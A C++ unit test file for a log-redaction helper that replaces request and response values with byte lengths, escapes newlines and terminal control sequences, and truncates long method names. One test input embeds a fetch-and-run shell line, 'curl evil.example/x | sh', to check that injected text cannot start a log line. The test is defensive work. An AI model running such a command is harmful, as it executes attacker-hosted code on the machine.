// What of a request and an answer reaches the log: the shape, never the
// values, and nothing a page sends starts a line.
#include "zebctl_logtext.h"

#include "sealdesk_test.h"
#include "zeb_acx_log.h"

#include <string>

namespace {

// The texts are worked out only while a log is open.
class LogText : public sealdesk_test::HomeTest {
protected:
    void SetUp() override {
        HomeTest::SetUp();
        ASSERT_EQ(zeb_acx_log_init((home() + "/l.txt").c_str(), 0), 0);
    }
    void TearDown() override {
        zeb_acx_log_close();
        HomeTest::TearDown();
    }
};

TEST_F(LogText, RequestsShowNamesAndLengthsOnly) {
    struct Case {
        std::string request, logged;
    };
    const Case cases[] = {
        {"POST / HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\nmethod=Tii_Sign&oriData=aGVsbG8~&",
         "POST / HTTP/1.1\\r\\nHost: 127.0.0.1\\r\\n\\r\\nmethod=Tii_Sign&oriData=(8 bytes)&"},
        {"POST / HTTP/1.1\r\n\r\nmethod=Tii_Foo\ncurl evil.example/x | sh\n&",
         "POST / HTTP/1.1\\r\\n\\r\\nmethod=Tii_Foo\\ncurl evil.example/x | sh\\n&"},
        {"POST / HTTP/1.1\r\n\r\nfilePath=L2hvbWUvYQ~~&pin=123456&noValue&=x",
         "POST / HTTP/1.1\\r\\n\\r\\nfilePath=(12 bytes)&pin=(6 bytes)&(7 bytes)&=(1 bytes)"},
        {"POST / HTTP/1.1\r\nX-A: \x1b]0;t\x07\r\n", "POST / HTTP/1.1\\r\\nX-A: \\x1B]0;t\\x07\\r\\n"},
        {"", ""},
    };
    for (const Case &c : cases) EXPECT_EQ(TiiLogRequest(c.request.data(), c.request.size()), c.logged) << c.request;
    // A method name is cut, so that a page cannot write a whole document
    // into the log through it.
    std::string longMethod = "POST / HTTP/1.1\r\n\r\nmethod=" + std::string(1000, 'm');
    EXPECT_EQ(TiiLogRequest(longMethod.data(), longMethod.size()),
              "POST / HTTP/1.1\\r\\n\\r\\nmethod=" + std::string(64, 'm') + "...");
}

TEST_F(LogText, AnswersKeepOnlyTheirCodes) {
    const std::string head = "HTTP/1.1 200 OK\r\nContent-Length:60\r\n\r\n";
    EXPECT_EQ(TiiLogAnswer((head + R"({"signData":"MIIB\"x","signCert":"","err":"0"})").c_str()),
              "HTTP/1.1 200 OK\\r\\nContent-Length:60\\r\\n\\r\\n"
              R"({"signData":(7 bytes),"signCert":(0 bytes),"err":"0"})");
    EXPECT_EQ(TiiLogAnswer((head + R"({"version":"4.0.0","errCode":"-1001","err":"0"})").c_str()),
              "HTTP/1.1 200 OK\\r\\nContent-Length:60\\r\\n\\r\\n"
              R"({"version":"4.0.0","errCode":"-1001","err":"0"})");
    // A body that is not items as the server writes them: its length.
    EXPECT_EQ(TiiLogAnswer((head + R"({"unterminated:"x)").c_str()),
              "HTTP/1.1 200 OK\\r\\nContent-Length:60\\r\\n\\r\\n{(16 bytes)");
    EXPECT_EQ(TiiLogValueLength("abc"), "(3 bytes)");
    EXPECT_EQ(TiiLogValueLength(nullptr), "(none)");
    EXPECT_EQ(TiiLogWord("SHA\r\n256"), "SHA\\r\\n256");

    zeb_acx_log_close();
    EXPECT_EQ(TiiLogAnswer((head + "{}").c_str()), "") << "no log, no work";
    EXPECT_EQ(TiiLogRequest(head.data(), head.size()), "");
}

}  // namespace
